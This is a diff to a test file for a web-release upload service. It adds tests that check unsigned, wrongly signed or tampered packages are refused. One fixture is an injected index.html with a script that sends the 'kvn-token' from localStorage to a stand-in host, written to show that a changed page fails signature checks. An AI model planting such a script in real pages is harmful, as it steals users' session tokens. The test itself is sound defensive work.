@@ -2,17 +2,17 @@ import fs from 'node:fs';
 import os from 'node:os';
 import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { NO_PUBLIC_KEY } from '../src/modules/releases/service.js';
+import { MANIFEST_FILE, SIGNATURE_FILE } from '../src/modules/releases/signing.js';
 import { unpackWebPackage } from '../src/modules/releases/webPackage.js';
 import { zipArchive, type ZipEntry } from '../src/tools/zipWriter.js';
 import { createContext, createTenant, createUser, signIn, type Caller, type TestContext } from './context.js';
+import { OTHER_KEYS, RELEASE_KEYS, signedWebZip, webPage } from './release-fixtures.js';
 
 const work = fs.mkdtempSync(path.join(os.tmpdir(), 'kvn-web-'));
 afterAll(() => fs.rmSync(work, { recursive: true, force: true }));
 
-const page = (version: string, marker = version) => [
-  { name: 'index.html', data: Buffer.from(`<!doctype html><html><body>build ${marker}<script src="./assets/app.js"></script></body></html>`) },
-  { name: 'version.json', data: Buffer.from(JSON.stringify({ version })) },
-];
+const page = webPage;
 
 let counter = 0;
 function zipFile(entries: ZipEntry[] | Buffer): string {
@@ -79,15 +79,18 @@ describe('serving the newest web release', () => {
     fs.mkdirSync(path.join(builtIn, 'assets'), { recursive: true });
     fs.writeFileSync(path.join(builtIn, 'index.html'), '<!doctype html><body>build built-in</body>');
     fs.writeFileSync(path.join(builtIn, 'assets', 'old-abc123.js'), 'old build');
-    ctx = await createContext({ clientDir: builtIn, releases: { publishers: ['13712349999'] } });
+    ctx = await createContext({ clientDir: builtIn, releases: { publishers: [{ tenantCode: 'WEB001', phone: '13712349999' }], publicKey: RELEASE_KEYS.publicKey } });
     const shop = await createTenant(ctx.db, 'WEB001');
     await createUser(ctx.db, [[shop.id, 'OWNER']], '13712349999');
     owner = await signIn(ctx.app, '13712349999');
   });
   afterAll(() => ctx.close());
 
-  const publish = (version: string) =>
-    owner({ method: 'POST', url: '/api/releases', query: { platform: 'web', version, fileName: `web-${version}.zip` }, payload: zipArchive([...page(version), { name: 'assets/app.js', data: Buffer.from(`app ${version}`) }]), headers: { 'content-type': 'application/octet-stream' } });
+  const send = (version: string, body: Buffer) =>
+    owner({ method: 'POST', url: '/api/releases', query: { platform: 'web', version, fileName: `web-${version}.zip` }, payload: body, headers: { 'content-type': 'application/octet-stream' } });
+  const appFiles = (version: string): ZipEntry[] => [...page(version), { name: 'assets/app.js', data: Buffer.from(`app ${version}`) }];
+  const publish = (version: string) => send(version, signedWebZip(version, appFiles(version)));
+  const uploads = () => ['incoming', 'releases', 'web'].map((dir) => fs.readdirSync(path.join(ctx.dataDir, 'uploads', dir)));
   const shown = async () => {
     const res = await ctx.app.inject({ method: 'GET', url: '/' });
     expect(res.headers['content-security-policy']).toContain("frame-ancestors 'none'");
@@ -117,12 +120,43 @@ describe('serving the newest web release', () => {
     expect(fs.readdirSync(path.join(ctx.dataDir, 'uploads', 'web'))).toEqual([]);
   });
 
-  it('keeps a refused web package out of everything', async () => {
-    const res = await owner({ method: 'POST', url: '/api/releases', query: { platform: 'web', version: '2.0.0', fileName: 'web.zip' }, payload: zipArchive(page('1.9.9')), headers: { 'content-type': 'application/octet-stream' } });
+  // A script of the publisher's own in the page is what a signature keeps out.
+  const injected = { name: 'index.html', data: Buffer.from('<!doctype html><body>build evil<script>fetch("//x/?t="+localStorage["kvn-token"])</script></body>') };
+  const replace = (name: string, entry: ZipEntry) => (entries: ZipEntry[]) => entries.map((e) => (e.name === name ? entry : e));
+  const refused: [string, Buffer, string][] = [
+    ['an unsigned package', zipArchive(appFiles('2.0.0')), '未签名'],
+    ['a package signed with another key', signedWebZip('2.0.0', appFiles('2.0.0'), { keys: OTHER_KEYS }), '签名无效'],
+    ['a page changed after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace('index.html', injected) }), '文件与签名清单不符：index.html'],
+    ['a file added after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: (e) => [...e, { name: 'assets/extra.js', data: Buffer.from('1') }] }), '文件不在签名清单中：assets/extra.js'],
+    ['a file taken out after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: (e) => e.filter((f) => f.name !== 'assets/app.js') }), '缺少签名清单中的文件：assets/app.js'],
+    ['a manifest changed after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace(MANIFEST_FILE, { name: MANIFEST_FILE, data: Buffer.from('{"version":"2.0.0","files":[]}') }) }), '签名无效'],
+    ['a signature that is no signature', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace(SIGNATURE_FILE, { name: SIGNATURE_FILE, data: Buffer.from('bm90IGEgc2lnbmF0dXJl') }) }), '签名无效'],
+    ['a signed manifest of another version', signedWebZip('2.0.0', appFiles('2.0.0'), { manifestVersion: '1.0.0' }), '签名清单的版本为 1.0.0，与发布的版本号 2.0.0 不一致'],
+    ['a build of another version', signedWebZip('2.0.0', appFiles('1.9.9')), '与发布的版本号 2.0.0 不一致'],
+  ];
+  it.each(refused)('refuses %s, keeps nothing of it and serves what it served before', async (_case, body, reason) => {
+    const res = await send('2.0.0', body);
     expect(res.statusCode).toBe(400);
-    expect(res.json().message).toContain('与发布的版本号 2.0.0 不一致');
-    for (const dir of ['incoming', 'releases', 'web']) expect(fs.readdirSync(path.join(ctx.dataDir, 'uploads', dir))).toEqual([]);
+    expect(res.json().message).toContain(reason);
+    expect(uploads()).toEqual([[], [], []]);
     expect(await shown()).toBe('built-in');
+  });
+
+  it('takes no web package at all while the server has no public key', async () => {
+    const keyless = await createContext({ releases: { publishers: [{ tenantCode: 'WEB002', phone: '13712349998' }] } });
+    try {
+      const shop = await createTenant(keyless.db, 'WEB002');
+      await createUser(keyless.db, [[shop.id, 'OWNER']], '13712349998');
+      const publisher = await signIn(keyless.app, '13712349998');
+      const res = await publisher({ method: 'POST', url: '/api/releases', query: { platform: 'web', version: '1.0.0', fileName: 'w.zip' }, payload: signedWebZip('1.0.0'), headers: { 'content-type': 'application/octet-stream' } });
+      expect(res.statusCode).toBe(400);
+      expect(res.json()).toEqual({ message: NO_PUBLIC_KEY });
+      // Desktop and Android packages need no key of the server's.
+      const apk = await publisher({ method: 'POST', url: '/api/releases', query: { platform: 'android', version: '1.0.0', fileName: 'a.apk' }, payload: Buffer.from('apk'), headers: { 'content-type': 'application/octet-stream' } });
+      expect(apk.statusCode).toBe(200);
+    } finally {
+      await keyless.close();
+    }
   });
 
   it('refuses paths that leave the served folder', async () => {
